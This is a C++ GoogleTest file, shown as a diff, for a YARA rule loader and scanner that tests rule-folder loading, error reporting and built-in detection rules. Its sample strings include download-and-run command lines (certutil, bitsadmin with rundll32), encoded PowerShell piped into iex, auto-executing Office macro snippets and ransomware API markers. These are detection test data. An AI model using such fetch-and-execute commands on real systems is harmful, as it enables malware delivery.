@@ -1,0 +1,351 @@
+#include "scanner/yara_rules.h"
+
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <set>
+#include <sstream>
+#include <thread>
+
+#include "platform/file_open.h"
+#include "platform/mapped_file.h"
+#include "support/test_support.h"
+
+namespace korvanel::yara {
+namespace {
+
+namespace fs = std::filesystem;
+using testing::TempDir;
+using testing::write_text;
+
+const std::vector<std::string> kBuiltinIdentifiers = {
+    "Korvanel_PowerShell_EncodedCommand", "Korvanel_Packed_PE_Indicators",
+    "Korvanel_Office_Macro_AutoExec", "Korvanel_Script_Downloader",
+    "Korvanel_Ransomware_Indicators"};
+
+std::vector<std::string> sorted(std::vector<std::string> v) {
+  std::sort(v.begin(), v.end());
+  return v;
+}
+
+std::vector<std::string> lines_of(const std::string& text) {
+  std::vector<std::string> lines;
+  std::istringstream in(text);
+  for (std::string line; std::getline(in, line);) lines.push_back(line);
+  return lines;
+}
+
+std::string utf16le(std::string_view ascii) {
+  std::string out;
+  for (char c : ascii) {
+    out.push_back(c);
+    out.push_back('\0');
+  }
+  return out;
+}
+
+std::vector<std::string> matched_rules(const RuleSet& rules, const fs::path& file) {
+  std::vector<std::string> names;
+  for (const YaraMatch& m : scan_file(&rules, file)) names.push_back(m.rule);
+  return names;
+}
+
+class RuleFolderTest : public ::testing::Test {
+ protected:
+  RuleSet compile() { return compile_rules_from(rules_, errors_); }
+  std::vector<std::string> active(const RuleSet& set) { return sorted(set.rule_identifiers()); }
+
+  TempDir dir_;
+  fs::path rules_ = dir_ / "rules";
+  std::ostringstream errors_;
+};
+
+TEST_F(RuleFolderTest, MissingFolderUsesTheBuiltinRulesSilently) {
+  const RuleSet set = compile();
+  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
+  EXPECT_EQ(errors_.str(), "");
+  EXPECT_EQ(compile_rules_from(std::nullopt, errors_).rule_identifiers(), kBuiltinIdentifiers);
+}
+
+TEST_F(RuleFolderTest, OnlyExactLowerCaseExtensionsAnywhereBelowAreLoaded) {
+  write_text(rules_ / "top.yar", "rule Top { condition: true }");
+  write_text(rules_ / "a/b/c/deep.yara", "rule Deep { condition: true }");
+  write_text(rules_ / "upper.YAR", "rule Upper { condition: true }");
+  write_text(rules_ / "notes.yara.txt", "rule Txt { condition: true }");
+  write_text(rules_ / ".yar", "rule DotOnly { condition: true }");
+  write_text(rules_ / "a/.yara", "rule DotOnly2 { condition: true }");
+  const RuleSet set = compile();
+  EXPECT_EQ(active(set), (std::vector<std::string>{"Deep", "Top"}));
+  EXPECT_EQ(errors_.str(), "");
+}
+
+TEST_F(RuleFolderTest, UpperCaseExtensionAloneFallsBackToBuiltins) {
+  write_text(rules_ / "only.YAR", "rule Upper { condition: true }");
+  EXPECT_EQ(compile().rule_identifiers(), kBuiltinIdentifiers);
+}
+
+TEST_F(RuleFolderTest, UnreadableOrNonUtf8FilesAreSkippedWithoutCounting) {
+  write_text(rules_ / "latin1.yar", "rule Caf\xe9 { condition: true }");
+  fs::create_directories(rules_);
+  ASSERT_EQ(::mkfifo((rules_ / "pipe.yar").c_str(), 0600), 0);  // must not hang the loader
+  fs::create_symlink(rules_ / "gone.yar", rules_ / "dangling.yar");
+  EXPECT_EQ(compile().rule_identifiers(), kBuiltinIdentifiers);
+  EXPECT_EQ(errors_.str(), "");
+}
+
+TEST_F(RuleFolderTest, ManyFailuresReportFiveAndCountTheRest) {
+  for (int i = 0; i < 7; ++i) {
+    write_text(rules_ / ("bad" + std::to_string(i) + ".yar"),
+               "rule Bad" + std::to_string(i) + " {\n  condition: nonsense\n}\n");
+  }
+  write_text(rules_ / "good.yar", "rule Good { condition: true }");
+  const RuleSet set = compile();
+  EXPECT_EQ(set.rule_identifiers(), (std::vector<std::string>{"Good"}));
+
+  const std::vector<std::string> lines = lines_of(errors_.str());
+  ASSERT_EQ(lines.size(), 6u) << errors_.str();
+  for (int i = 0; i < 5; ++i) {
+    const std::string& line = lines[static_cast<std::size_t>(i)];
+    const std::size_t at = line.find(".yar: error: ");
+    ASSERT_EQ(line.rfind("[korvanel] yara compile error in " + (rules_ / "bad").string(), 0), 0u)
+        << line;
+    ASSERT_NE(at, std::string::npos) << line;
+    const std::string file = line.substr(33, at + 4 - 33);
+    const std::string rule = "Bad" + file.substr(file.size() - 5, 1);
+    EXPECT_EQ(line.substr(at + 6),
+              "error: rule \"" + rule + "\" in " + file + "(2): undefined identifier \"nonsense\"");
+  }
+  EXPECT_EQ(lines[5], "[korvanel] yara: 2 additional compile errors suppressed");
+}
+
+TEST_F(RuleFolderTest, FiveFailuresAndNoGoodFileUseTheBuiltins) {
+  for (int i = 0; i < 5; ++i) {
+    write_text(rules_ / ("bad" + std::to_string(i) + ".yar"), "rule {");
+  }
+  const RuleSet set = compile();
+  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
+  EXPECT_EQ(lines_of(errors_.str()).size(), 5u) << errors_.str();
+  EXPECT_EQ(errors_.str().find("suppressed"), std::string::npos);
+}
+
+TEST_F(RuleFolderTest, AFailedSourceAddsNothingAndLaterSourcesStillCompile) {
+  // A folder's files are compiled before its sub-folders', so nesting fixes the order found.
+  write_text(rules_ / "first.yar",
+             "rule Shared { condition: true }\nrule FromFirst { condition: true }");
+  write_text(rules_ / "sub/dup.yar",
+             "rule Partial { condition: true }\nrule Shared { condition: false }");
+  write_text(rules_ / "sub/sub/last.yar", "rule Last { condition: true }");
+  const RuleSet set = compile();
+  EXPECT_EQ(active(set), (std::vector<std::string>{"FromFirst", "Last", "Shared"}));
+  const std::vector<std::string> lines = lines_of(errors_.str());
+  ASSERT_EQ(lines.size(), 1u) << errors_.str();
+  EXPECT_NE(lines[0].find("dup.yar"), std::string::npos);
+  EXPECT_NE(lines[0].find("duplicated identifier \"Shared\""), std::string::npos) << lines[0];
+}
+
+TEST_F(RuleFolderTest, IncludesAreRefused) {
+  write_text(rules_ / "inner/secret.txt", "rule FromInclude { condition: true }");
+  write_text(rules_ / "inc.yar", "include \"inner/secret.txt\"\nrule Includer { condition: true }");
+  write_text(rules_ / "x/plain.yar", "rule Plain { condition: true }");
+  const RuleSet set = compile();
+  EXPECT_EQ(set.rule_identifiers(), (std::vector<std::string>{"Plain"}));
+  EXPECT_NE(errors_.str().find("includes are disabled"), std::string::npos) << errors_.str();
+}
+
+TEST_F(RuleFolderTest, FolderLinksAreFollowedOnceAndCyclesEnd) {
+  write_text(rules_ / "a.yar", "rule A { condition: true }");
+  write_text(rules_ / "sub/b.yar", "rule B { condition: true }");
+  write_text(dir_ / "elsewhere/c.yar", "rule C { condition: true }");
+  fs::create_directory_symlink(rules_, rules_ / "sub/back_to_top");
+  fs::create_directory_symlink(rules_ / "sub", rules_ / "sub/self");
+  fs::create_directory_symlink(dir_ / "elsewhere", rules_ / "linked");
+  const RuleSet set = compile();
+  EXPECT_EQ(active(set), (std::vector<std::string>{"A", "B", "C"}));
+  EXPECT_EQ(errors_.str(), "");  // a file met twice would fail as a duplicate
+}
+
+TEST_F(RuleFolderTest, SourceWithANulByteIsRejectedWhole) {
+  write_text(rules_ / "nul.yar",
+             std::string("rule Before { condition: true }\n\0rule After {", 45));
+  const RuleSet set = compile();
+  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
+  EXPECT_NE(errors_.str().find("nul.yar(2): unexpected NUL character"), std::string::npos)
+      << errors_.str();
+}
+
+TEST_F(RuleFolderTest, MetadataExternalsAndPrivateRules) {
+  write_text(rules_ / "meta.yar", R"(
+rule IntSeverity { meta: severity = 3 condition: true }
+rule TwoSeverities { meta: severity = "Low" severity = "Critical" description = "d" condition: true }
+rule CapitalKey { meta: Severity = "High" Description = "x" condition: true }
+rule BoolDescription { meta: description = true severity = "High" condition: true }
+rule EmptyName { condition: filename == "" and filepath == "" and extension == "" }
+rule NamedFile { condition: filename == "sample.txt" }
+private rule Hidden { condition: true }
+rule UsesHidden { condition: Hidden }
+)");
+  write_text(dir_ / "sample.txt", "anything");
+  const RuleSet set = compile();
+  EXPECT_EQ(errors_.str(), "");
+  EXPECT_EQ(scan_file(&set, dir_ / "sample.txt"),
+            (std::vector<YaraMatch>{{"IntSeverity", "Suspicious", "IntSeverity"},
+                                    {"TwoSeverities", "Critical", "d"},
+                                    {"CapitalKey", "Suspicious", "CapitalKey"},
+                                    {"BoolDescription", "High", "BoolDescription"},
+                                    {"EmptyName", "Suspicious", "EmptyName"},
+                                    {"UsesHidden", "Suspicious", "UsesHidden"}}));
+}
+
+TEST(YaraMetadata, OnlyStringValuesOfTheExactKeysCountAndTheLastWins) {
+  const auto text = [](std::string key, std::string value) {
+    return RuleMeta{std::move(key), {MetaValue::Kind::String, false, 0, 0, std::move(value)}};
+  };
+  const RuleMeta integer{"severity", {MetaValue::Kind::Integer, false, 3, 0, ""}};
+  const RuleMeta bytes{"description", {MetaValue::Kind::Bytes, false, 0, 0, "\xff"}};
+  const RuleMeta metadata[] = {text("severity", "High"),     integer,
+                               text("severity", "Critical"), bytes,
+                               text("DESCRIPTION", "no"),    text("author", "Korvanel")};
+  EXPECT_EQ(match_from_metadata("R", metadata), (YaraMatch{"R", "Critical", "R"}));
+  EXPECT_EQ(match_from_metadata("R", {}), (YaraMatch{"R", "Suspicious", "R"}));
+}
+
+struct Sample {
+  const char* name;
+  std::string content;
+  std::vector<std::string> matches;
+};
+
+class BuiltinRulesTest : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    std::ostringstream errors;
+    rules_ = new RuleSet(compile_rules_from(std::nullopt, errors));
+    ASSERT_EQ(errors.str(), "");
+  }
+  static void TearDownTestSuite() {
+    delete rules_;
+    rules_ = nullptr;
+  }
+  static RuleSet* rules_;
+  TempDir dir_;
+};
+RuleSet* BuiltinRulesTest::rules_ = nullptr;
+
+TEST_F(BuiltinRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
+  const std::string ps = "Korvanel_PowerShell_EncodedCommand";
+  const std::string pe = "Korvanel_Packed_PE_Indicators";
+  const std::string macro = "Korvanel_Office_Macro_AutoExec";
+  const std::string dl = "Korvanel_Script_Downloader";
+  const std::string ransom = "Korvanel_Ransomware_Indicators";
+  const std::string pad(300, '.');
+  const Sample samples[] = {
+      {"ps encoded", "C:\\> POWERSHELL.exe -NoP -EncodedCommand SQBFAFgA", {ps}},
+      {"ps short flag", "pwsh -enc SQBFAFgA", {ps}},
+      {"ps wide", utf16le("powershell -e JABzAD0A"), {ps}},
+      {"ps decode and run", "pwsh -c \"[Convert]::FromBase64String($x) | iex\"", {ps}},
+      {"ps plain", "powershell Get-ChildItem -Recurse", {}},
+      {"ps decode without run", "powershell [Convert]::FromBase64String($x)", {}},
+      {"flag without ps", "tool.exe -EncodedCommand abc", {}},
+      {"upx", "MZ" + pad + "UPX0" + pad + "UPX1", {pe}},
+      {"themida any case", "MZ" + pad + ".THEMIDA", {pe}},
+      {"mz not at start", " MZ" + pad + "UPX!", {}},
+      {"plain pe", "MZ" + pad + ".text", {}},
+      {"macro", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub", {macro}},
+      {"workbook", "Private Sub workbook_open()\n URLDownloadToFile 0, u, f\n Shell f\n", {macro}},
+      {"macro harmless", "Sub AutoOpen()\n MsgBox \"hello\"\nEnd Sub", {}},
+      {"one bad verb", "Sub Document_Open()\n CreateObject(\"Excel.Application\")\n", {}},
+      {"downloader", "certutil -urlcache -f http://x/a.exe a.exe\r\ncmd /c a.exe", {dl}},
+      {"bits", "BITSADMIN /transfer j http://x/p p\nrundll32 p,Run", {dl}},
+      {"download only", "curl http://example.invalid/file -o file", {}},
+      {"ransomware",
+       std::string("FindFirstFileW\0FindNextFileW\0CryptEncrypt\0Your files have been encrypted",
+                   72),
+       {ransom}},
+      {"ransomware wide",
+       utf16le("FindFirstFileW GetLogicalDriveStringsW BCryptEncrypt bitcoin"),
+       {ransom}},
+      {"enumeration and crypto", "FindFirstFileW FindNextFileW CryptEncrypt hello", {}},
+      {"one enumeration", "FindFirstFileW CryptEncrypt ransom", {}},
+      {"empty", "", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+TEST_F(BuiltinRulesTest, MatchesCarryTheRuleMetadata) {
+  write_text(dir_ / "s.ps1", "powershell -enc AAAA");
+  EXPECT_EQ(scan_file(rules_, dir_ / "s.ps1"),
+            (std::vector<YaraMatch>{{"Korvanel_PowerShell_EncodedCommand", "High",
+                                     "PowerShell launched with base64 encoded command"}}));
+  EXPECT_EQ(json::dump_compact(to_json(scan_file(rules_, dir_ / "s.ps1")[0])),
+            R"({"rule":"Korvanel_PowerShell_EncodedCommand","severity":"High",)"
+            R"("description":"PowerShell launched with base64 encoded command"})");
+}
+
+TEST_F(BuiltinRulesTest, DownloaderRuleStopsAt200KB) {
+  const std::string body = "certutil -urlcache -f http://x/a a\ncmd /c a\n";
+  write_text(dir_ / "small.bat", body + std::string(204799 - body.size(), ' '));
+  write_text(dir_ / "large.bat", body + std::string(204800 - body.size(), ' '));
+  EXPECT_EQ(matched_rules(*rules_, dir_ / "small.bat"),
+            (std::vector<std::string>{"Korvanel_Script_Downloader"}));
+  EXPECT_TRUE(matched_rules(*rules_, dir_ / "large.bat").empty());
+}
+
+TEST_F(BuiltinRulesTest, FilesThatCannotBeScannedGiveNoMatches) {
+  write_text(dir_ / "s.ps1", "powershell -enc AAAA");
+  EXPECT_TRUE(scan_file(nullptr, dir_ / "s.ps1").empty());
+  EXPECT_TRUE(scan_file(rules_, dir_ / "deleted.ps1").empty());
+  EXPECT_TRUE(scan_file(rules_, dir_.path()).empty());
+  ASSERT_EQ(::mkfifo((dir_ / "pipe.ps1").c_str(), 0600), 0);
+  EXPECT_TRUE(scan_file(rules_, dir_ / "pipe.ps1").empty());  // returns at once, no writer needed
+  // Larger than the scan's limit: not read at all.
+  EXPECT_TRUE(scan_file(rules_, dir_ / "s.ps1", 10).empty());
+  EXPECT_EQ(scan_file(rules_, dir_ / "s.ps1", 20).size(), 1u);
+}
+
+TEST_F(BuiltinRulesTest, FileTruncatedWhileMappedEndsTheScanWithoutAFault) {
+  write_text(dir_ / "big.bin", std::string(4 << 20, 'A') + "powershell -enc AAAA");
+  const platform::ReadFile file = platform::open_regular_file(dir_ / "big.bin");
+  const platform::MappedFile mapping = platform::MappedFile::map(file, kMaxScanBytes);
+  ASSERT_EQ(::truncate((dir_ / "big.bin").c_str(), 0), 0);
+  EXPECT_TRUE(scan_bytes(*rules_, mapping.bytes()).empty());
+}
+
+TEST_F(BuiltinRulesTest, ConcurrentScansShareTheRuleSet) {
+  write_text(dir_ / "hit.ps1", "powershell -EncodedCommand AAAA");
+  write_text(dir_ / "clean.txt", "nothing to see");
+  std::atomic<int> wrong{0};
+  std::vector<std::thread> threads;
+  for (int t = 0; t < 8; ++t) {
+    threads.emplace_back([&] {
+      for (int i = 0; i < 50; ++i) {
+        if (scan_file(rules_, dir_ / "hit.ps1").size() != 1) ++wrong;
+        if (!scan_file(rules_, dir_ / "clean.txt").empty()) ++wrong;
+      }
+    });
+  }
+  for (auto& t : threads) t.join();
+  EXPECT_EQ(wrong.load(), 0);
+}
+
+TEST(CompiledRules, BuiltOnceForTheProcess) {
+  const RuleSet* first = &compiled_rules();
+  std::vector<std::thread> threads;
+  std::atomic<int> different{0};
+  for (int t = 0; t < 4; ++t) {
+    threads.emplace_back([&] {
+      if (&compiled_rules() != first) ++different;
+    });
+  }
+  for (auto& t : threads) t.join();
+  EXPECT_EQ(different.load(), 0);
+  EXPECT_FALSE(first->rule_identifiers().empty());
+}
+
+}  // namespace
+}  // namespace korvanel::yara
